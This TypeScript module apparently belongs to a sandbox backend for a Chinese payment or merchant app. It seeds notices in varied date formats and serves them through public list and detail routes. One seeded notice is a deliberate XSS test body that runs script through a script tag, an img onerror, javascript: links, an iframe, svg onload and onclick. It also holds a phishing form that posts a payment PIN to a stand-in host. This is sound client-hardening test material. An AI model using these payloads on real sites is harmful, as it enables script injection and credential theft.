/*
 * Adds notices to the shared notice table and serves them publicly, as a list per kind and as
 * single notices. The seed appends to the array that noticesOf returns, and both routes read that
 * same array, so the notices already there are served along with these. The added ones differ on
 * purpose in how their dates are written, and one carries a body full of script. The list leaves
 * bodies out; the detail returns them untouched.
 */
import { ok, refuse } from '../core/envelope';
import { formatDateTime } from '../core/time';
import type { AreaModule } from '../core/module';
import { noticesOf, type SandboxNotice } from './home';

/** A notice with the dates the operator may set: the date to show, the last edit, the creation. */
export interface DatedNotice extends SandboxNotice {
  /**
   * A number may be seconds or milliseconds, a string may hold either of these, a written date or
   * plain words, and an empty string leaves the date to update_time.
   */
  show_date?: string | number;
  update_time?: string | number;
}

/** Kinds of notice as the list asks for them. */
export const SYSTEM_MESSAGES = 1;
export const ACTIVITY_NOTICES = 2;

/** A notice whose body tries every way of running script; the client must only show its text. */
export const HOSTILE_NOTICE_ID = 12;
/**
 * The script snippets each set the same window variable to a different word, so a check can tell
 * not only that something ran but which snippet did.
 */
export const HOSTILE_BODY = [
  '<p>新春活动说明：活动期间使用会员卡消费即可参与抽奖。</p>',
  '<script>window.__qnlInjected = "script"</script>',
  '<img src="x-missing.png" onerror="window.__qnlInjected = \'img\'" alt="">',
  '<p><a href="javascript:window.__qnlInjected = \'link\'">点击领取奖励</a></p>',
  '<iframe src="javascript:parent.__qnlInjected = \'frame\'"></iframe>',
  '<svg onload="window.__qnlInjected = \'svg\'"><circle r="4"/></svg>',
  '<p onclick="window.__qnlInjected = \'click\'" style="color:#d4380d">奖品数量有限，先到先得。</p>',
  '<form action="https://phish.example/steal"><input name="pin" placeholder="支付密码"></form>',
].join('');

const DAY_MS = 24 * 60 * 60 * 1000;
const pad = (value: number) => String(value).padStart(2, '0');

/** Notices whose dates use each form the client reads, both kinds. */
function datedNotices(now: number): DatedNotice[] {
  const at = (daysAgo: number) => now - daysAgo * DAY_MS;
  // Month and day stay unpadded while hours and minutes get two digits, in local time: 2024/3/5
  // 09:07.
  const slashed = (ms: number) => {
    const date = new Date(ms);
    return `${date.getFullYear()}/${date.getMonth() + 1}/${date.getDate()} ${pad(date.getHours())}:${pad(date.getMinutes())}`;
  };
  // daysAgo sets only the creation time, which decides the place in the list; the dates to show
  // are passed apart and spread last, so they win over the defaults.
  const notice = (id: number, type: number, title: string, content: string, dates: Partial<DatedNotice>, daysAgo: number): DatedNotice => ({
    id,
    type,
    title,
    content,
    create_time: formatDateTime(at(daysAgo)),
    ...dates,
  });
  // Notice 9 was created 20 days ago but edited 14 days ago, so a client that falls back on the
  // wrong field shows a visibly different date.
  return [
    notice(5, SYSTEM_MESSAGES, '钱包提现到账时间调整', '<p>自下周一起，USDT 提现将在 <strong>30 分钟</strong>内到账。</p>', { show_date: Math.floor(at(8) / 1000) }, 8),
    notice(6, ACTIVITY_NOTICES, '周末咖啡买一送一', '<p>周末到联盟咖啡店消费，第二杯免费。</p><p><img src="/files/merchant/2/1.svg" alt=""></p>', { show_date: at(9) }, 9),
    notice(7, SYSTEM_MESSAGES, '登录安全提醒', '<p>请勿向任何人透露您的登录密码和支付密码。</p>', { show_date: String(Math.floor(at(10) / 1000)) }, 10),
    notice(8, ACTIVITY_NOTICES, '新商家入驻有礼', '<p>本月新入驻的商家可获得首月免手续费。</p>', { show_date: String(at(12)) }, 12),
    notice(9, SYSTEM_MESSAGES, '客服工作时间变更', '<p>客服工作时间调整为每天 8:00-22:00。</p>', { show_date: '', update_time: slashed(at(14)) }, 20),
    notice(10, SYSTEM_MESSAGES, '隐私政策更新', '<p>我们更新了隐私政策，详情请在设置中查看。</p>', { show_date: new Date(at(15)).toDateString() }, 15),
    notice(11, ACTIVITY_NOTICES, '更多活动敬请期待', '<p>更多优惠活动即将上线。</p>', { show_date: '近期' }, 16),
    notice(HOSTILE_NOTICE_ID, ACTIVITY_NOTICES, '新春抽奖活动', HOSTILE_BODY, {}, 2),
  ];
}

function noticeEntry(notice: DatedNotice): Record<string, unknown> {
  // Takes the body out by destructuring into a new object, so the stored notice keeps its content
  // for the detail route.
  const { content: _content, ...entry } = notice;
  return entry;
}

/** The notice list of one kind and the detail of one notice. */
export const noticesModule: AreaModule = {
  name: 'notices',
  seed(state, options) {
    // Dates count back from the given now, not from the clock, so a fixed now gives fixed moments.
    noticesOf(state).push(...datedNotices(options.now));
  },
  routes: [
    {
      method: 'GET',
      path: '/user/public/getNoticeList',
      auth: false,
      handle({ req, state }) {
        // Anything but 2 falls back to system messages, including a missing type and text such as
        // 'abc'.
        const kind = Number(String(req.query.type ?? '').trim()) === ACTIVITY_NOTICES ? ACTIVITY_NOTICES : SYSTEM_MESSAGES;
        // filter returns a new array, so the sort does not reorder the stored table. Comparing b
        // with a puts the newest first.
        const newestFirst = (noticesOf(state) as DatedNotice[]).filter((notice) => notice.type === kind).sort((a, b) => b.create_time.localeCompare(a.create_time));
        return ok(newestFirst.map(noticeEntry));
      },
    },
    {
      method: 'GET',
      path: '/user/public/getNoticeDetail',
      auth: false,
      handle({ req, state }) {
        // A missing id becomes 0 and a word becomes NaN; the latter matches no notice and is
        // refused.
        const id = Number(String(req.query.id ?? '').trim());
        const notice = noticesOf(state).find((item) => item.id === id);
        if (!notice) refuse('公告不存在');
        // A shallow copy, so that setting a field on the answer does not change the stored notice.
        return ok({ ...notice });
      },
    },
  ],
};
